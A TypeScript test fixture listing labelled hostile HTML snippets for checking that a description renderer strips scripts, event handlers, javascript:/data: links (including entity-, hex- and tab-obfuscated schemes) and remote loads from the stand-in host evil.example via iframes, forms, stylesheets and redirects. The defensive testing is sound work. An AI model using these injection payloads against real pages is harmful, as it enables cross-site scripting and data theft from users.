/**
 * Descriptions that are hostile in one way each: a renderer must show their words ("Tekst") and
 * never the mark, run no code, load no picture but an http(s) one from cdn.example, and open
 * nothing without a tap on a link with a safe address.
 */
export const SCRIPT_MARK = 'PWNED';

/**
 * Pairs of a label naming the case and its markup. Keep both "Tekst" and the mark in a new entry:
 * without them, checks that the words show and the mark does not would prove nothing. Several
 * entries hide the scheme until the markup is decoded: &#106; and &#x6A; are both "j", &#x61; is
 * "a" and &#100; is "d", so a test on the raw text would miss javascript: and data:. The tab
 * (&#9;) and the leading spaces are dropped when a browser parses the address. The unclosed script
 * runs to the end of the input.
 */
export const HOSTILE_HTML: [label: string, html: string][] = [
  ['a script', `<p>Tekst</p><script>window.${SCRIPT_MARK}=1</script>`],
  ['a script in the head', `<head><script>${SCRIPT_MARK}()</script></head><p>Tekst</p>`],
  ['an event handler on a picture', `<p>Tekst<img src=x onerror="${SCRIPT_MARK}()"></p>`],
  [
    'an event handler on a safe picture',
    `<p>Tekst<img src="https://cdn.example/a.png" onload="${SCRIPT_MARK}()"></p>`,
  ],
  ['a javascript: link', `<p><a href="javascript:${SCRIPT_MARK}()">Tekst</a></p>`],
  ['a data: link', `<p><a href="data:text/html,<script>${SCRIPT_MARK}</script>">Tekst</a></p>`],
  ['an entity-encoded scheme', `<p><a href="&#106;avascript:${SCRIPT_MARK}()">Tekst</a></p>`],
  ['a hex-encoded scheme', `<p><a href="&#x6A;&#x61;vascript:${SCRIPT_MARK}()">Tekst</a></p>`],
  ['a scheme split by a tab', `<p><a href="java&#9;script:${SCRIPT_MARK}()">Tekst</a></p>`],
  ['a scheme behind spaces', `<p><a href="  javascript:${SCRIPT_MARK}()">Tekst</a></p>`],
  ['an iframe', `<p>Tekst</p><iframe src="https://evil.example/${SCRIPT_MARK}"></iframe>`],
  ['an iframe document', `<p>Tekst</p><iframe srcdoc="<script>${SCRIPT_MARK}</script>"></iframe>`],
  [
    'an svg with onload',
    `<p>Tekst</p><svg onload="${SCRIPT_MARK}()"><text>${SCRIPT_MARK}</text></svg>`,
  ],
  [
    'a style with a remote import',
    `<style>@import url(https://evil.example/${SCRIPT_MARK}.css)</style><p>Tekst</p>`,
  ],
  [
    'a stylesheet link',
    `<link rel="stylesheet" href="https://evil.example/${SCRIPT_MARK}.css"><p>Tekst</p>`,
  ],
  [
    'an inline style with a remote picture',
    `<p style="background:url(https://evil.example/${SCRIPT_MARK}.png)">Tekst</p>`,
  ],
  [
    'a form',
    `<p>Tekst</p><form action="https://evil.example"><input value="${SCRIPT_MARK}"><button>${SCRIPT_MARK}</button></form>`,
  ],
  [
    'a refresh',
    `<meta http-equiv="refresh" content="0;url=https://evil.example/${SCRIPT_MARK}"><p>Tekst</p>`,
  ],
  ['a base address', `<base href="https://evil.example/${SCRIPT_MARK}/"><p>Tekst</p>`],
  ['a data: picture', `<p>Tekst<img src="data:image/svg+xml,<svg onload=${SCRIPT_MARK}()>"></p>`],
  [
    'an entity-encoded data: picture',
    `<p>Tekst<img src="&#100;ata:image/png;base64,${SCRIPT_MARK}"></p>`,
  ],
  ['a file: picture', `<p>Tekst<img src="file:///etc/${SCRIPT_MARK}"></p>`],
  ['a protocol-relative picture', `<p>Tekst<img src="//evil.example/${SCRIPT_MARK}.png"></p>`],
  [
    'an embedded object',
    `<p>Tekst</p><object data="https://evil.example/${SCRIPT_MARK}"></object><embed src="x">`,
  ],
  [
    'a video poster',
    `<p>Tekst</p><video poster="https://evil.example/${SCRIPT_MARK}.png"></video>`,
  ],
  ['a handler on the body', `<body onload="${SCRIPT_MARK}()"><p>Tekst</p></body>`],
  [
    'a script inside a form inside a list',
    `<ul><li>Tekst<form><script>${SCRIPT_MARK}</script><p>${SCRIPT_MARK}</p></form></li></ul>`,
  ],
  ['an unclosed script', `<p>Tekst</p><script>${SCRIPT_MARK}`],
  [
    'markup in a noscript',
    `<p>Tekst</p><noscript><p>${SCRIPT_MARK}</p><img src="https://evil.example/${SCRIPT_MARK}.png"></noscript>`,
  ],
  ['markup in a template', `<p>Tekst</p><template><p>${SCRIPT_MARK}</p></template>`],
  ['markup in a comment', `<p>Tekst</p><!-- <p>${SCRIPT_MARK}</p> -->`],
  ['a CDATA section', `<p>Tekst</p><![CDATA[${SCRIPT_MARK}]]>`],
  ['a processing instruction', `<?xml ${SCRIPT_MARK}?><p>Tekst</p>`],
  [
    'a formula',
    `<p>Tekst</p><math><mi>${SCRIPT_MARK}</mi><mtext><p>${SCRIPT_MARK}</p></mtext></math>`,
  ],
  [
    'the fallbacks of embeds and frames',
    `<p>Tekst</p><noembed><p>${SCRIPT_MARK}</p></noembed><noframes>${SCRIPT_MARK}</noframes>`,
  ],
];
